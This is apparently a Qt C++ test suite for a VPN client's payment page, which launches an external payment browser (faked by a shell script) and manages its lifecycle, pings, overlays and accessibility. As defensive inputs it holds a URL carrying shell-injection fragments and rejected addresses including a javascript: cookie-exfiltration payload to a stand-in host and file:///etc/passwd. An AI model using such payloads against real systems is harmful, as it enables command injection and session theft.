// The payment page's side of the payment browser program: the page starts the program with its
// address and place, relays what the program reports, keeps it in step with the page and ends it
// with the page; a program that cannot start or ends early leaves the error card, not a blank
// sheet. A shell script stands in for the program (tests/fixtures/payment/fake-payment-browser).

#include "../ui/quickitems.h"

#include "subscription/paymentbrowserprocess.h"
#include "testing/manualclock.h"
#include "testing/testpaths.h"
#include "ui/kit/focusnavigator.h"
#include "ui/kit/theme.h"
#include "ui/kit/uikit.h"
#include "ui/overlay/overlaycenter.h"

#include <QAccessible>
#include <QFile>
#include <QFileInfo>
#include <QKeyEvent>
#include <QLocale>
#include <QProcess>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickView>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QElapsedTimer>
#include <QTest>
#include <QtQml/qqmlextensionplugin.h>

#include <functional>
#include <memory>

Q_IMPORT_QML_PLUGIN(Velmora_UiPlugin)
Q_IMPORT_QML_PLUGIN(Velmora_SubscriptionPlugin)

using namespace subscription;
using kittest::click;
using kittest::findItem;

namespace {

// Shell words in the address: the program must get it as it is, with nothing run.
const QString kAddress = QStringLiteral("https://pay.example.com/checkout?a=1&b=$(touch%20x)%3B`id`#top");

QStringList readLines(const QString &path)
{
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly)) return {};
    return QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts);
}

// What the program noted, the pings it was sent left out.
QStringList orders(const QString &path)
{
    QStringList lines = readLines(path);
    lines.removeAll(QStringLiteral("ping"));
    return lines;
}

// The last line the program read, its pings left out.
QString lastOrder(const QString &path)
{
    const QStringList lines = orders(path);
    return lines.value(lines.size() - 1);
}

// The names of the objects a screen reader finds shown under `node`.
QStringList shownNames(QAccessibleInterface *node)
{
    QStringList names;
    if (!node || node->state().invisible) return names;
    names << node->text(QAccessible::Name);
    for (int i = 0; i < node->childCount(); ++i)
        names << shownNames(node->child(i));
    return names;
}

// The key presses that reach a window, as sequences ("Ctrl+Q").
class KeyRecorder : public QObject {
public:
    QStringList keys;

protected:
    bool eventFilter(QObject *watched, QEvent *event) override
    {
        if (qobject_cast<QWindow *>(watched) && event->type() == QEvent::KeyPress) {
            const auto *key = static_cast<QKeyEvent *>(event);
            keys << QKeySequence(key->keyCombination()).toString(QKeySequence::PortableText);
        }
        return false;
    }
};

// Counts the Escape presses that reach a window.
class EscapeCounter : public QObject {
public:
    int count = 0;

protected:
    bool eventFilter(QObject *watched, QEvent *event) override
    {
        if (qobject_cast<QWindow *>(watched) && event->type() == QEvent::KeyPress &&
            static_cast<QKeyEvent *>(event)->key() == Qt::Key_Escape)
            ++count;
        return false;
    }
};

} // namespace

class TestPaymentBrowserProcess : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void startsTheProgramAndEndsItWithThePage_data();
    void startsTheProgramAndEndsItWithThePage();
    void aProgramThatFailsLeavesTheErrorCard_data();
    void aProgramThatFailsLeavesTheErrorCard();
    void aProgramThatDoesNotEndIsTerminated();
    void onlyAWebPageIsHandedToTheProgram_data();
    void onlyAWebPageIsHandedToTheProgram();
    void aProgramThatDoesNotDrawOrStopsAnsweringIsEnded_data();
    void aProgramThatDoesNotDrawOrStopsAnsweringIsEnded();
    void aPageLeftAloneIsAskedSeldom();
    void aPageInUseIsAskedOften();
    void aPageChangingSteadilyIsStillAsked();
    void theWindowMakesWayForWhatCoversThePage_data();
    void theWindowMakesWayForWhatCoversThePage();
    void theHeaderIsReadOnce();
    void quittingAsksTheProgramToEnd_data();
    void quittingAsksTheProgramToEnd();
    void theClientsShortcutsComeFromTheProgram_data();
    void theClientsShortcutsComeFromTheProgram();

private:
    // The page in a window of its own, with the fake program in `mode` ("missing": no program),
    // showing `address`; `beforeShown` runs once the page is made, before it has its size.
    void showPage(const QString &mode, const QString &address = kAddress,
                  const std::function<void()> &beforeShown = {});
    // The page with a program that stays; `process` is its program once the program's window shows
    // (left null, the test failed, when it never does).
    void showStayingPage(QProcess *&process);
    QString record() const { return m_dir->filePath(QStringLiteral("record")); }
    QQuickItem *page() const { return qobject_cast<QQuickItem *>(m_view->rootObject()); }

    std::unique_ptr<QTemporaryDir> m_dir;
    std::unique_ptr<QQuickView> m_view;
    // The page's shown(), from its start.
    std::unique_ptr<QSignalSpy> m_shown;
    QLocale m_locale;
};

void TestPaymentBrowserProcess::init()
{
    // The overlay presenter keeps the scheduler it was made with: made here, on the standard one,
    // before a test puts a manual clock (gone after the test) in its place.
    (void)ui::OverlayCenter::shared();
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(m_dir->isValid());
    m_locale = QLocale();
}

void TestPaymentBrowserProcess::cleanup()
{
    ui::OverlayCenter::shared().dismissDialog();
    ui::OverlayCenter::shared().hideToast();
    m_shown.reset();
    m_view.reset();
    PaymentBrowserProcess::setProgramForTests({});
    platform::Scheduler::setShared(nullptr);
    QLocale::setDefault(m_locale);
}

void TestPaymentBrowserProcess::showStayingPage(QProcess *&process)
{
    showPage(QStringLiteral("stay"));
    QObject *browser = findItem(page(), "paymentBrowser");
    QProcess *started = nullptr;
    QTRY_VERIFY((started = browser->findChild<QProcess *>()));
    QTRY_VERIFY(browser->property("windowShown").toBool());
    process = started;
}

void TestPaymentBrowserProcess::showPage(const QString &mode, const QString &address,
                                         const std::function<void()> &beforeShown)
{
    if (mode == QLatin1String("missing"))
        PaymentBrowserProcess::setProgramForTests(m_dir->filePath("velmora-payment"));
    else
        PaymentBrowserProcess::setProgramForTests(
            QStringLiteral("/bin/sh"), {VELMORA_FIXTURE_PATH("/payment/fake-payment-browser"), mode, record()});
    m_view = std::make_unique<QQuickView>();
    ui::installKit(*m_view->engine());
    m_view->setInitialProperties({{"url", QUrl(address)}});
    m_view->setSource(QUrl(QStringLiteral("qrc:/qt/qml/Velmora/Subscription/PaymentPage.qml")));
    QCOMPARE(m_view->status(), QQuickView::Ready);
    m_shown = std::make_unique<QSignalSpy>(m_view->rootObject(), SIGNAL(shown()));
    if (beforeShown) beforeShown();
    m_view->resize(393, 700);
    m_view->setResizeMode(QQuickView::SizeRootObjectToView);
    m_view->show();
    QVERIFY(QTest::qWaitForWindowExposed(m_view.get()));
}

void TestPaymentBrowserProcess::startsTheProgramAndEndsItWithThePage_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<int>("completed");
    QTest::addColumn<int>("back");
    QTest::addColumn<int>("escapes");
    QTest::newRow("the page ends the payment") << "complete" << 1 << 0 << 0;
    QTest::newRow("the user leaves the page") << "back" << 0 << 1 << 0;
    QTest::newRow("Escape in the program") << "escape" << 0 << 0 << 1;
}

void TestPaymentBrowserProcess::startsTheProgramAndEndsItWithThePage()
{
    QFETCH(QString, mode);
    QFETCH(int, completed);
    QFETCH(int, back);
    QFETCH(int, escapes);
    EscapeCounter escapeCounter;
    qApp->installEventFilter(&escapeCounter);
    showPage(mode);
    QObject *page = m_view->rootObject();
    QSignalSpy &shown = *m_shown;
    QSignalSpy completedSpy(page, SIGNAL(completed()));
    QSignalSpy backSpy(page, SIGNAL(backAtRoot()));
    // The session has no language of its own (LANG unset): the program is in the client's all
    // the same.
    QLocale::setDefault(QLocale::c());

    // One program, given the address as it is, the client's window and the page's place in it.
    QTRY_COMPARE(shown.size(), 1);
    QTRY_COMPARE(completedSpy.size(), completed);
    QTRY_COMPARE(backSpy.size(), back);
    QTRY_COMPARE(escapeCounter.count, escapes);
    const QStringList args = readLines(record() + QStringLiteral(".args"));
    QCOMPARE(args.filter(QRegularExpression("^--url=")),
             QStringList{"--url=" + QUrl(kAddress).toString(QUrl::FullyEncoded)});
    QCOMPARE(args.value(args.indexOf("--parent-window") + 1), QString::number(m_view->winId()));
    QCOMPARE(args.value(args.indexOf("--place") + 1), QString("0,0,393,700,1"));
    QCOMPARE(args.value(args.indexOf("--theme") + 1), QString("light"));
    QCOMPARE(args.value(args.indexOf("--locale") + 1), QString("ru_RU"));
    QVERIFY(!QFile::exists(m_dir->filePath("x")));
    QCOMPARE(orders(record()), QStringList{"started"});
    QVERIFY(!findItem(qobject_cast<QQuickItem *>(page), "paymentErrorCard")->isVisible());

    // The program follows the page as it changes size, and the client's theme.
    m_view->resize(500, 800);
    QTRY_VERIFY(readLines(record()).contains("geometry 0 0 500 800 1"));
    ui::Theme::shared().setSetting(QStringLiteral("dark"));
    ui::Theme::shared().setSetting(QStringLiteral("light"));
    QTRY_VERIFY(readLines(record()).contains("theme light"));
    QVERIFY(readLines(record()).contains("theme dark"));

    // The page is hidden: the program hides its window, and shows it again with the page.
    qobject_cast<QQuickItem *>(page)->setVisible(false);
    QTRY_COMPARE(lastOrder(record()), QString("hide"));
    qobject_cast<QQuickItem *>(page)->setVisible(true);
    QTRY_VERIFY(orders(record()).last() != QLatin1String("hide"));
    const QStringList shownAgain = orders(record());
    QCOMPARE(shownAgain.value(shownAgain.lastIndexOf("hide") + 1), QString("geometry 0 0 500 800 1"));

    // The user comes back to the client's window: the keyboard goes on to the program's.
    {
        QWindow other;
        other.show();
        other.requestActivate();
        QTRY_VERIFY(!m_view->isActive());
        m_view->requestActivate();
        QTRY_VERIFY(readLines(record()).contains("focus"));
    }

    // The page goes: the program's input closes, and it ends.
    qApp->removeEventFilter(&escapeCounter);
    m_shown.reset();
    m_view.reset();
    QTRY_COMPARE(lastOrder(record()), QString("end of input"));
}

void TestPaymentBrowserProcess::aProgramThatFailsLeavesTheErrorCard_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<bool>("starts");
    QTest::newRow("it ends before the page") << "exit" << true;
    QTest::newRow("it crashes while shown") << "crash" << true;
    QTest::newRow("it cannot start") << "missing" << false;
}

void TestPaymentBrowserProcess::aProgramThatFailsLeavesTheErrorCard()
{
    QFETCH(QString, mode);
    QFETCH(bool, starts);
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser (ended early|could not start).*"));
    showPage(mode);
    auto *page = qobject_cast<QQuickItem *>(m_view->rootObject());
    QSignalSpy backSpy(page, SIGNAL(backAtRoot()));
    QSignalSpy &shown = *m_shown;
    QQuickItem *card = findItem(page, "paymentErrorCard");
    QVERIFY(card);
    QTRY_VERIFY(card->isVisible());
    QVERIFY(!findItem(page, "paymentSpinner")->isVisible());
    QVERIFY(!findItem(page, "paymentErrorCode")->isVisible());
    // The page is on screen all the same: the tariff screen stops waiting for it.
    QTRY_COMPARE(shown.size(), 1);

    // "Повторить" starts the program again; "Закрыть" leaves the page.
    if (starts) {
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser ended early.*"));
        click(m_view.get(), findItem(page, "paymentRetryButton"));
        QTRY_COMPARE(readLines(record()).count("started"), 2);
        QTRY_VERIFY(card->isVisible());
        QCOMPARE(shown.size(), 1);
    }
    click(m_view.get(), findItem(page, "paymentCloseButton"));
    QCOMPARE(backSpy.size(), 1);
}

void TestPaymentBrowserProcess::aProgramThatDoesNotEndIsTerminated()
{
    showPage(QStringLiteral("stubborn"));
    QTRY_COMPARE(m_shown->size(), 1);
    m_shown.reset();
    m_view.reset();
    QTRY_VERIFY(readLines(record()).contains("end of input"));
    QTRY_VERIFY_WITH_TIMEOUT(readLines(record()).contains("terminated"), 3 * PaymentBrowserProcess::kEndGraceMs);
}

void TestPaymentBrowserProcess::onlyAWebPageIsHandedToTheProgram_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<bool>("starts");
    QTest::newRow("a web page") << "http://127.0.0.1:8080/pay" << true;
    QTest::newRow("a script") << "javascript:fetch('https://x.example/'+document.cookie)" << false;
    QTest::newRow("a page's source") << "view-source:https://pay.example.com/checkout" << false;
    QTest::newRow("a local file") << "file:///etc/passwd" << false;
    QTest::newRow("inline data") << "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" << false;
}

// The service's payment link is handed on only when it is a web page; any other address leaves
// the error card, which "Повторить" does not get past.
void TestPaymentBrowserProcess::onlyAWebPageIsHandedToTheProgram()
{
    QFETCH(QString, address);
    QFETCH(bool, starts);
    if (!starts) QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment page's address is no web page.*"));
    showPage(QStringLiteral("stay"), address);
    QTRY_COMPARE(m_shown->size(), 1);
    QQuickItem *card = findItem(page(), "paymentErrorCard");
    if (starts) {
        QTRY_VERIFY(findItem(page(), "paymentBrowser")->property("windowShown").toBool());
        QVERIFY(!card->isVisible());
        QCOMPARE(orders(record()), QStringList{"started"});
        return;
    }
    QVERIFY(card->isVisible());
    click(m_view.get(), findItem(page(), "paymentRetryButton"));
    QVERIFY(card->isVisible());
    QTest::qWait(200);
    QVERIFY(!QFileInfo::exists(record()));
    QVERIFY(findItem(page(), "paymentBrowser")->findChildren<QProcess *>().isEmpty());
}

void TestPaymentBrowserProcess::aProgramThatDoesNotDrawOrStopsAnsweringIsEnded_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<bool>("ended");
    QTest::newRow("it never shows its window") << "silent" << true;
    QTest::newRow("it stops answering once shown") << "frozen" << true;
    QTest::newRow("it answers") << "stay" << false;
}

// A program that shows nothing by the deadline, or stops answering the client's pings once its
// window is up, is ended and leaves the error card, as one that crashed; one that answers is left
// alone however long the page is open.
void TestPaymentBrowserProcess::aProgramThatDoesNotDrawOrStopsAnsweringIsEnded()
{
    QFETCH(QString, mode);
    QFETCH(bool, ended);
    platform::ManualClock clock;
    platform::Scheduler::setShared(&clock);
    // The page goes before the clock it waits on.
    const auto dropPage = qScopeGuard([this] {
        m_shown.reset();
        m_view.reset();
    });
    showPage(mode);
    QQuickItem *card = findItem(page(), "paymentErrorCard");
    QObject *browser = findItem(page(), "paymentBrowser");
    QProcess *process = nullptr;
    QTRY_VERIFY((process = browser->findChild<QProcess *>()));
    const qint64 pid = process->processId();
    QTRY_VERIFY(pid > 0);
    const auto running = [pid] { return QFileInfo::exists(QStringLiteral("/proc/%1").arg(pid)); };
    QSignalSpy answers(process, &QProcess::readyReadStandardOutput);

    if (mode == QLatin1String("silent")) {
        QTRY_COMPARE(readLines(record()), QStringList{"started"});
        clock.advance(PaymentBrowserProcess::kFirstFrameDeadline - std::chrono::milliseconds(1));
        QTest::qWait(100);
        QVERIFY(!card->isVisible());
        QCOMPARE(m_shown->size(), 0);
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser showed nothing.*"));
        clock.advance(std::chrono::milliseconds(1));
    } else {
        QTRY_VERIFY(browser->property("windowShown").toBool());
        answers.clear();
        // The first ping an interval after the window showed; a program that answers none is
        // given up kMissedPings intervals after it. One that answers is watched on well past the
        // time it had to show its window, which no longer counts once it showed, each ping
        // answered.
        const bool answering = mode == QLatin1String("stay");
        const int ticks = answering ? int(PaymentBrowserProcess::kFirstFrameDeadline.count() /
                                          PaymentBrowserProcess::kPingInterval.count()) +
                                          2
                                    : PaymentBrowserProcess::kMissedPings;
        QTRY_COMPARE(process->bytesToWrite(), qint64(0));
        int asked = 0;
        for (int tick = 1; tick <= ticks; ++tick) {
            clock.advance(PaymentBrowserProcess::kPingInterval);
            // What the tick wrote is a ping.
            if (process->bytesToWrite() > 0) ++asked;
            QCOMPARE(asked >= 1, true);
            if (answering) QTRY_COMPARE(answers.size(), asked);
        }
        QTRY_COMPARE(readLines(record()).count("ping"), answering ? asked : 1);
        QTest::qWait(100);
        QVERIFY(!card->isVisible());
        if (ended) {
            QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser stopped answering.*"));
            clock.advance(PaymentBrowserProcess::kPingInterval);
        }
    }

    if (!ended) {
        QVERIFY(!card->isVisible());
        QVERIFY(!browser->property("failed").toBool());
        QVERIFY(browser->property("windowShown").toBool());
        QVERIFY(running());
        return;
    }
    // The error card in the program's place, the waiting over, and the program gone.
    QVERIFY(card->isVisible());
    QVERIFY(browser->property("failed").toBool());
    QCOMPARE(m_shown->size(), 1);
    QTRY_VERIFY(!running());
    // "Повторить" starts it again.
    click(m_view.get(), findItem(page(), "paymentRetryButton"));
    QTRY_COMPARE(readLines(record()).count("started"), 2);
    QVERIFY(!card->isVisible());
}

// The pings the program is sent while a manual clock goes on, 5 s at a time, each answered before
// the clock goes on.
struct PingWatch {
    PingWatch(platform::ManualClock &c, QProcess *p)
        : clock(c), process(p), answers(p, &QProcess::readyReadStandardOutput)
    {
    }
    platform::ManualClock &clock;
    QProcess *process;
    QSignalSpy answers;
    std::chrono::seconds now{0};
    QList<std::chrono::seconds> askedAt;
    std::chrono::seconds step{5};

    // Goes on for `span`; false when a ping went unanswered.
    bool run(std::chrono::seconds span)
    {
        // Nothing but the questions is written to the program meanwhile.
        if (!QTest::qWaitFor([this] { return process->bytesToWrite() == 0; }, 5000)) return false;
        const std::chrono::seconds end = now + span;
        while (now < end) {
            clock.advance(step);
            now += step;
            if (process->bytesToWrite() > 0) {
                const qsizetype heard = answers.size();
                askedAt << now;
                // Its answer (and whatever it says with it) read before the clock goes on.
                if (!QTest::qWaitFor([&] { return answers.size() > heard && process->bytesAvailable() == 0; }, 5000))
                    return false;
                QTest::qWait(20);
            }
        }
        return true;
    }
    // The waits between the pings from `from` (an index into askedAt) on, in seconds.
    QList<int> gaps(qsizetype from = 0) const
    {
        QList<int> out;
        for (qsizetype i = qMax<qsizetype>(from, 1); i < askedAt.size(); ++i)
            out << int((askedAt[i] - askedAt[i - 1]).count());
        return out;
    }
    QByteArray heard() const
    {
        QStringList times;
        for (const std::chrono::seconds &t : askedAt)
            times << QString::number(t.count());
        return ("asked at " + times.join(QStringLiteral(", ")) + " s").toUtf8();
    }
};

// A page left open with nothing happening costs the client next to nothing: the program is still
// asked whether it answers, but seldom: the wait doubles from 5 s with each answer up to five
// minutes, and stays there. As soon as something happens to the page (here its window changes
// size), the next question comes within the usual interval again, and the waits grow from 5 s
// anew.
void TestPaymentBrowserProcess::aPageLeftAloneIsAskedSeldom()
{
    platform::ManualClock clock;
    platform::Scheduler::setShared(&clock);
    const auto dropPage = qScopeGuard([this] {
        m_shown.reset();
        m_view.reset();
    });
    QProcess *process = nullptr;
    showStayingPage(process);
    QVERIFY(process);
    const auto pings = [this] { return int(readLines(record()).count(QStringLiteral("ping"))); };
    PingWatch watch(clock, process);
    QVERIFY(watch.run(std::chrono::minutes(25)));
    QCOMPARE(pings(), int(watch.askedAt.size()));
    QVERIFY2(!watch.askedAt.isEmpty() && watch.askedAt.constFirst() == PaymentBrowserProcess::kPingInterval,
             watch.heard().constData());
    // 5, 10, 20 ... 160 s, then five minutes each time.
    QCOMPARE(watch.gaps(), (QList<int>{5, 10, 20, 40, 80, 160, 300, 300, 300}));
    QObject *browser = findItem(page(), "paymentBrowser");
    QVERIFY(browser->property("windowShown").toBool());
    QVERIFY(!browser->property("failed").toBool());

    // The page changes: the next question within the usual interval, and the waits from 5 s again.
    const qsizetype before = watch.askedAt.size();
    m_view->resize(393, 650);
    QTRY_COMPARE(lastOrder(record()), QStringLiteral("geometry 0 0 393 650 1"));
    QVERIFY(watch.run(std::chrono::seconds(80)));
    QVERIFY2(watch.askedAt.size() > before &&
                 watch.askedAt[before] - watch.askedAt[before - 1] <= std::chrono::minutes(5),
             watch.heard().constData());
    QCOMPARE(watch.gaps(before + 1), (QList<int>{5, 10, 20, 40}));
}

// Something happening to the page all the time (its window resized every 4 s) brings the next
// question nearer, never further off: the program is still asked every few seconds.
void TestPaymentBrowserProcess::aPageChangingSteadilyIsStillAsked()
{
    platform::ManualClock clock;
    platform::Scheduler::setShared(&clock);
    const auto dropPage = qScopeGuard([this] {
        m_shown.reset();
        m_view.reset();
    });
    QProcess *process = nullptr;
    showStayingPage(process);
    QVERIFY(process);
    PingWatch watch(clock, process);
    watch.step = std::chrono::seconds(4);
    for (int i = 0; i < 10; ++i) {
        const int height = i % 2 ? 650 : 640;
        m_view->resize(393, height);
        QTRY_COMPARE(lastOrder(record()), QStringLiteral("geometry 0 0 393 %1 1").arg(height));
        QVERIFY(watch.run(std::chrono::seconds(4)));
    }
    // Asked within 5 s of the first change and of every answer: at 8, 16, 24, 32, 40 s.
    QVERIFY2(watch.askedAt.size() >= 4, watch.heard().constData());
    for (const int gap : watch.gaps())
        QVERIFY2(gap <= 8, watch.heard().constData());
}

// While the user works in the page (the program says so, at most once between two questions),
// the program is asked as often as while the client itself is used, so that a program that
// freezes then is found within seconds; once the user stops, the waits grow again.
void TestPaymentBrowserProcess::aPageInUseIsAskedOften()
{
    platform::ManualClock clock;
    platform::Scheduler::setShared(&clock);
    const auto dropPage = qScopeGuard([this] {
        m_shown.reset();
        m_view.reset();
    });
    // The stand-in says "active" with each answer while this file is there.
    QFile busy(record() + QStringLiteral(".busy"));
    QVERIFY(busy.open(QIODevice::WriteOnly));
    busy.close();
    QProcess *process = nullptr;
    showStayingPage(process);
    QVERIFY(process);
    PingWatch watch(clock, process);
    QVERIFY(watch.run(std::chrono::minutes(3)));
    QVERIFY2(watch.askedAt.size() > 30, watch.heard().constData());
    for (const int gap : watch.gaps())
        QVERIFY2(gap == 5, watch.heard().constData());

    // The user leaves the page alone: the client sleeps again.
    QVERIFY(busy.remove());
    const qsizetype before = watch.askedAt.size();
    QVERIFY(watch.run(std::chrono::minutes(6)));
    // (The wait to the first question after the last "active" was set before it, and the one
    // after it starts again from 5 s.)
    QCOMPARE(watch.gaps(before), (QList<int>{5, 5, 10, 20, 40, 80, 160}));
}

void TestPaymentBrowserProcess::theWindowMakesWayForWhatCoversThePage_data()
{
    QTest::addColumn<QString>("cover");
    QTest::addColumn<bool>("fromTheStart");
    for (const bool start : {false, true}) {
        const char *when = start ? "before the program started" : "once the program showed";
        QTest::addRow("a dialog, %s", when) << "dialog" << start;
        QTest::addRow("a toast, %s", when) << "toast" << start;
        QTest::addRow("a modal layer without the page, %s", when) << "layer" << start;
        QTest::addRow("the page hidden, %s", when) << "hidden" << start;
    }
}

// The program's window lies over everything the client draws: while a dialog or a toast of the
// client's is up, or a modal layer that does not hold the page, or the page is hidden, the program
// is told to hide its window, also when it was started meanwhile (it shows its window as it
// starts); when they have gone it is put back at the page's place.
void TestPaymentBrowserProcess::theWindowMakesWayForWhatCoversThePage()
{
    QFETCH(QString, cover);
    QFETCH(bool, fromTheStart);
    QQuickItem layer;
    const auto setCovered = [&](bool on) {
        ui::OverlayCenter &overlays = ui::OverlayCenter::shared();
        if (cover == QLatin1String("dialog")) {
            if (!on) return overlays.dismissDialog();
            ui::OverlayDialog dialog;
            dialog.id = QStringLiteral("overThePage");
            dialog.title = QStringLiteral("Не удалось подключиться к VPN");
            dialog.buttons << ui::OverlayDialogButton(QStringLiteral("Закрыть"), ui::OverlayDialogRole::Cancel, [] {});
            overlays.present(dialog);
        } else if (cover == QLatin1String("toast")) {
            // Up until it is hidden.
            ui::OverlayToast toast = ui::OverlayToast::info(QStringLiteral("Ссылка скопирована"));
            toast.duration.reset();
            if (on)
                overlays.show(toast);
            else
                overlays.hideToast();
        } else if (cover == QLatin1String("layer")) {
            // Beside the page in its window, as a sheet of another screen.
            layer.setParentItem(m_view->contentItem());
            ui::FocusNavigator::shared().setModal(&layer, on);
        } else {
            page()->setVisible(!on);
        }
    };
    const auto uncover = qScopeGuard([&] {
        if (m_view) setCovered(false);
    });
    showPage(QStringLiteral("stay"), kAddress, [&] {
        if (fromTheStart) setCovered(true);
    });
    QObject *browser = findItem(page(), "paymentBrowser");
    QTRY_VERIFY(browser->property("windowShown").toBool());
    if (fromTheStart) {
        // Hidden before it was ever put anywhere.
        QTRY_COMPARE(orders(record()), (QStringList{"started", "hide"}));
    } else {
        QCOMPARE(orders(record()), QStringList{"started"});
        setCovered(true);
        QTRY_COMPARE(lastOrder(record()), QString("hide"));
    }
    QTest::qWait(100);
    QCOMPARE(orders(record()).count("hide"), 1);

    setCovered(false);
    QTRY_VERIFY(orders(record()).last() != QLatin1String("hide"));
    const QStringList back = orders(record());
    QCOMPARE(back.value(back.lastIndexOf("hide") + 1), QString("geometry 0 0 393 700 1"));
}

// While the program's window lies over the page it shows the page's header itself: the page's
// own copy under it is no Tab stop and is not on the accessibility tree, where a screen reader
// would read the header twice. It is back when the window makes way for a dialog, and with the
// error card of a program that ended.
void TestPaymentBrowserProcess::theHeaderIsReadOnce()
{
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser ended early.*"));
    showPage(QStringLiteral("stay"));
    QObject *browser = findItem(page(), "paymentBrowser");
    QQuickItem *done = findItem(page(), "sheetDoneButton");
    QVERIFY(done);
    const auto onTree = [this] {
        return shownNames(QAccessible::queryAccessibleInterface(m_view.get())).contains(QStringLiteral("Готово"));
    };
    QTRY_VERIFY(browser->property("windowShown").toBool());
    QTRY_VERIFY(!onTree());
    QVERIFY(!done->isVisible());

    ui::OverlayDialog dialog;
    dialog.id = QStringLiteral("overThePage");
    dialog.title = QStringLiteral("Не удалось подключиться к VPN");
    dialog.buttons << ui::OverlayDialogButton(QStringLiteral("Закрыть"), ui::OverlayDialogRole::Cancel, [] {});
    ui::OverlayCenter::shared().present(dialog);
    QTRY_VERIFY(onTree());
    ui::OverlayCenter::shared().dismissDialog();
    QTRY_VERIFY(!onTree());

    // The program ends under the page: the card, under the page's own header.
    auto *process = browser->findChild<QProcess *>();
    QVERIFY(process);
    process->kill();
    QTRY_VERIFY(findItem(page(), "paymentErrorCard")->isVisible());
    QVERIFY(onTree());
    QVERIFY(done->isVisible());
}

void TestPaymentBrowserProcess::quittingAsksTheProgramToEnd_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<bool>("terminated");
    QTest::newRow("it ends when its input closes") << "stay" << false;
    QTest::newRow("it does not") << "stubborn" << true;
}

// The application quits (its "Выйти") with the payment page open: the page goes after the event
// loop, and the program is asked to end as when the page closes (its input closes; one still
// running after its time is terminated), not killed with the application unasked. The
// application is this test's executable run anew (see quitWithPage()).
void TestPaymentBrowserProcess::quittingAsksTheProgramToEnd()
{
    QFETCH(QString, mode);
    QFETCH(bool, terminated);
    QProcess client;
    client.setProcessChannelMode(QProcess::SeparateChannels);
    QElapsedTimer took;
    took.start();
    client.start(QCoreApplication::applicationFilePath(), {QStringLiteral("--quit-with-page"), mode, record()});
    QVERIFY(client.waitForStarted());
    QVERIFY2(client.waitForFinished(60'000), "the application did not end");
    const QString said = QString::fromLocal8Bit(client.readAllStandardError());
    QCOMPARE(client.exitStatus(), QProcess::NormalExit);
    QVERIFY2(client.exitCode() == 0, qPrintable(said));
    QVERIFY2(!said.contains(QLatin1String("Destroyed while process")), qPrintable(said));
    // The program read the end of its input, and was terminated only if it did not end by itself.
    QVERIFY2(readLines(record()).contains("end of input"), qPrintable(readLines(record()).join(u' ')));
    QCOMPARE(readLines(record()).contains("terminated"), terminated);
    // Within the time it is given.
    QVERIFY(took.elapsed() < 30'000);
}

void TestPaymentBrowserProcess::theClientsShortcutsComeFromTheProgram_data()
{
    QTest::addColumn<QString>("reported");
    QTest::addColumn<QStringList>("pressed");
    QTest::newRow("Quit") << "Ctrl+Q" << QStringList{"Ctrl+Q"};
    // The page's own keys stay the page's: the client takes only its own shortcuts.
    QTest::newRow("a key of the page's") << "Ctrl+A" << QStringList{};
    QTest::newRow("no key") << "Ctrl+Q+A" << QStringList{};
}

// While the program's window has the keyboard, the client's own shortcuts pressed there (Ctrl+Q)
// reach the client's window as if pressed in it, where the application takes them.
void TestPaymentBrowserProcess::theClientsShortcutsComeFromTheProgram()
{
    QFETCH(QString, reported);
    QFETCH(QStringList, pressed);
    KeyRecorder recorder;
    qApp->installEventFilter(&recorder);
    const auto stop = qScopeGuard([&] { qApp->removeEventFilter(&recorder); });
    // The program then leaves the page by its back button: the key came before that.
    std::unique_ptr<QSignalSpy> back;
    showPage(QStringLiteral("key:") + reported, kAddress,
             [&] { back = std::make_unique<QSignalSpy>(m_view->rootObject(), SIGNAL(backAtRoot())); });
    QTRY_COMPARE(back->size(), 1);
    QCOMPARE(recorder.keys, pressed);
}

// The application as quittingAsksTheProgramToEnd() starts it: the payment page open with the
// fake program in MODE, which notes in RECORD; the event loop ends once the page shows, and the
// window goes after it, as in the client.
int quitWithPage(int argc, char *argv[], const QString &mode, const QString &record)
{
    QGuiApplication app(argc, argv);
    PaymentBrowserProcess::setProgramForTests(QStringLiteral("/bin/sh"),
                                              {VELMORA_FIXTURE_PATH("/payment/fake-payment-browser"), mode, record});
    auto view = std::make_unique<QQuickView>();
    ui::installKit(*view->engine());
    view->setInitialProperties({{"url", QUrl(kAddress)}});
    view->setSource(QUrl(QStringLiteral("qrc:/qt/qml/Velmora/Subscription/PaymentPage.qml")));
    if (view->status() != QQuickView::Ready) return 2;
    QObject::connect(view->rootObject(), SIGNAL(shown()), &app, SLOT(quit()));
    view->setResizeMode(QQuickView::SizeRootObjectToView);
    view->resize(393, 700);
    view->show();
    const int rc = app.exec();
    view.reset();
    return rc;
}

int main(int argc, char *argv[])
{
    if (argc == 4 && qstrcmp(argv[1], "--quit-with-page") == 0)
        return quitWithPage(argc, argv, QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]));
    QGuiApplication app(argc, argv);
    TestPaymentBrowserProcess test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_paymentbrowserprocess.moc"
